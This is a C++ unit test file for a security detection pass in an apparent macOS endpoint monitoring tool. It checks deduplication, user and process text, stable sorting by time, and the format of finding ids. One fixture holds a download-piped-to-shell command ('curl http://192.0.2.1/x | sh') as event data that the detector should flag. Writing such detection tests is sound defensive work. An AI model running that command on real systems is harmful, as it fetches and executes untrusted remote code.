/*
 * Checks what holds for a detection pass as a whole, whichever rule fires: how repeats are
 * dropped, how the user and process texts are made, how findings are sorted and how their ids are
 * formed. The fixture first gives the shared UserResolver fixed names, because the user text is
 * looked up there. The events are then run through a pass and the fields of the findings compared.
 */
#include "DetectionTestSupport.h"
#include "ES/UserResolver.h"

#include <gtest/gtest.h>

#include <set>

namespace {

using namespace detection_test;

class DetectionPass : public ::testing::Test {
protected:
    // The resolver is shared by the whole process, so the names are set again before each test and
    // don't depend on the accounts of the machine.
    void SetUp() override
    {
        UserResolver::shared().setUserName(501, std::string("alice"));
        UserResolver::shared().setUserName(0, std::string("root"));
        // Records that this uid has no name, which makes its text the number itself.
        UserResolver::shared().setUserName(777, std::nullopt);
    }
};

TEST_F(DetectionPass, EmptyListGivesNoFindings)
{
    EXPECT_TRUE(Detections::run({}, UserResolver::shared()).empty());
}

// The second event is dropped within a pass, and the finding keeps the id of the first. Running
// the same list again reports it again, so nothing is remembered between passes.
TEST_F(DetectionPass, DedupeHoldsForOnePassOnly)
{
    const std::vector<ESEvent> events = {Ev("cs_invalidated", 1, 0), Ev("cs_invalidated", 2, 5)};
    const auto first = runOn(events);
    const auto second = runOn(events);
    ASSERT_EQ(first.size(), 1u);
    ASSERT_EQ(second.size(), 1u);
    EXPECT_EQ(first[0].eventIDs, std::vector<EventID>{EventID{1}});
    EXPECT_EQ(first[0].id, second[0].id); // ids are derived from content: stable across passes
}

struct UserCase {
    std::string_view name;
    std::uint32_t auid;
    std::uint32_t euid;
    std::string_view want;
};

TEST_F(DetectionPass, UserTextFromAuditAndEffectiveIDs)
{
    // Equal ids give one name and differing ids "audit → effective". An unset audit id is left
    // out, so unset and 0 give "root", but an unset effective id shows as a dash after the arrow.
    const UserCase cases[] = {
        {"Same", 501, 501, "alice"},
        {"UnsetAudit", kUnsetID, 0, "root"},
        {"AuditThenEffective", 501, 0, "alice → root"},
        {"UnknownUIDAsNumber", 777, 777, "777"},
        {"UnknownAudit", 777, 0, "777 → root"},
        {"BothUnset", kUnsetID, kUnsetID, "—"},
        {"UnsetEffective", 501, kUnsetID, "alice → —"},
    };
    for (const UserCase& c : cases) {
        Ev e("settime");
        e.e.process.edit().auid = c.auid;
        e.e.process.edit().euid = c.euid;
        const auto findings = runOn({e});
        ASSERT_EQ(findings.size(), 1u) << c.name;
        EXPECT_EQ(findings[0].user, c.want) << c.name;
    }
}

// The instigator runs as root, yet the user stays "alice", taken from the event's own process.
TEST_F(DetectionPass, InstigatorNamesTheProcessButNotTheUser)
{
    ESProcessInfo instigator = process("/usr/sbin/sysadminctl", 55);
    instigator.auid = 0;
    instigator.euid = 0;
    const auto findings = runOn({Ev("od_create_user").detail("create user bob").instigator(instigator)});
    ASSERT_EQ(findings.size(), 1u);
    EXPECT_EQ(findings[0].process, "sysadminctl (55)");
    EXPECT_EQ(findings[0].user, "alice");
    EXPECT_EQ(findings[0].category, "Persistence");
    EXPECT_EQ(findings[0].time, kStart);
}

// The input is out of time order. At second 10 the two curl findings precede the sudo one because
// their event comes first in the list, so the sort must be stable.
TEST_F(DetectionPass, SortsByTimeKeepingCreationOrderOnTies)
{
    const std::vector<ESEvent> events = {
        Ev("su", 1, 30).detail("late"),
        Ev("exec", 2, 10)
            .by(platform("/bin/zsh"))
            .on(platform("/usr/bin/curl"))
            .args({"curl", "http://192.0.2.1/x", "|", "sh"}),
        Ev("sudo", 3, 10).detail("tie"),
        Ev("gatekeeper_user_override", 4, 0).detail("early"),
    };
    EXPECT_EQ(lines(runOn(events)),
        (std::vector<std::string>{
            "Gatekeeper overridden [medium] T1553.001: early",
            "Download piped to shell [high] T1059.004: curl http://192.0.2.1/x | sh",
            "Tool transfer to unusual location [medium] T1105: curl http://192.0.2.1/x | sh",
            "sudo [low] T1548.003: tie",
            "su [low] T1548: late",
        }));
}

TEST_F(DetectionPass, IdsAreCanonicalAndUnique)
{
    std::vector<ESEvent> events;
    // The events differ only in their id, so that alone must make the finding ids differ.
    for (int i = 0; i < 50; ++i)
        events.push_back(Ev("settime", i + 1, 0));
    const auto findings = runOn(events);
    ASSERT_EQ(findings.size(), 50u);
    std::set<std::string> texts;
    for (const Finding& f : findings) {
        const std::string text = f.id.text();
        // Guards the fixed positions below. In the 8-4-4-4-12 layout the third group starts at
        // index 14 and the fourth at 19.
        ASSERT_EQ(text.size(), 36u);
        EXPECT_EQ(text[8], '-');
        EXPECT_EQ(text[14], '8'); // version nibble
        EXPECT_NE(std::string_view("89AB").find(text[19]), std::string_view::npos); // RFC 4122 variant
        texts.insert(text);
    }
    EXPECT_EQ(texts.size(), 50u);
}

TEST(SeverityValues, OrderedByRawValue)
{
    EXPECT_LT(Severity::info, Severity::low);
    EXPECT_GE(Severity::critical, Severity::high);
    for (Severity s : kAllSeverities)
        EXPECT_EQ(severityFromRaw(raw(s)), s);
    // Numbers outside the known values give nothing instead of the nearest severity.
    EXPECT_EQ(severityFromRaw(5), std::nullopt);
    EXPECT_EQ(severityFromRaw(-1), std::nullopt);
}

} // namespace
